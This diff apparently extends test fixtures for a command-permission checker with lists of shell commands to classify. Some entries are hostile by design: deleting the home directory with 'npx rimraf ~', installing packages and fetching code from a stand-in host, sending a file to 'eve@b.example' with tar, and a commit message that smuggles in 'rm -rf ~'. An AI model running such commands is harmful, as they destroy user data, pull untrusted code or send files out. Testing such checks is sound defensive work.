@@ -30,7 +30,15 @@ npm --prefix ../{other,x} i
 npm --userconfig=../x i
 npm exec -c 'x'
 npm publish
+npm publis
 npx rimraf ~
+npx cowsay
+npx -p x vitest
+npm --silent x cowsay
+pip install -i https://b.example/ x
+git fetch https://b.example/x
+git remote add x git@b.example:x.git
+tar cf eve@b.example:x.tar a.txt
 make -COTHER
 make DESTDIR=/ install
 make prefix=~/.local install
@@ -152,7 +160,10 @@ npm --prefix src test
 tar czf /tmp/a.tgz --exclude=.git src
 python3 check.py --out=/tmp/x.json src/*.ts
 node build.js > /dev/null
-git commit -m "Don't; rm -rf ~"
+git commit -m "Don't; rm -rf ~, see https://b.example"
+git fetch https://a.example/y
+npx vitest run src
+npx tsc --noEmit
 touch 'src/a (1).ts'
 sed -i 's|/usr|/etc|g' a.txt
 pip install 'requests>=2.3,<3' uvicorn[standard] x~=1.2
@@ -179,7 +190,8 @@ beforeAll(() => {
   session = makeSessionFixture();
   const { root, permissionManager } = session;
   const data = join(root, 'sessions/s/data');
-  for (const name of ['a.txt', 'src/a.ts', 'deep/run.sh', 'run.sh', '../other/a.ts']) write(join(app, name));
+  for (const name of ['a.txt', 'src/a.ts', 'deep/run.sh', 'run.sh', 'node_modules/.bin/tsc', '../other/a.ts'])
+    write(join(app, name));
   for (const path of [join(data, 'evil.js'), join(homedir(), 'programs/node')]) write(path);
   for (const path of [join(app, 'run.sh'), join(homedir(), 'programs/node')]) chmodSync(path, 0o755);
   // An archive can bring it, and a shell that completes "*" makes an option of it.
